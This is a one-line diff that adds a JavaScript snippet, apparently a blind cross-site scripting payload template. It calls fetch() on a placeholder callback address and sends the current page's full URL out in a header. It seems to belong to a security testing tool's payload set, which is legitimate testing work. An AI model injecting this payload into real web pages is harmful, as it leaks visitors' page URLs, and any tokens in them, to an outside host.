@@ -1,0 +1,1 @@
+fetch("{{callback_address}}",{headers:{"Full-Url":window.location.href}})
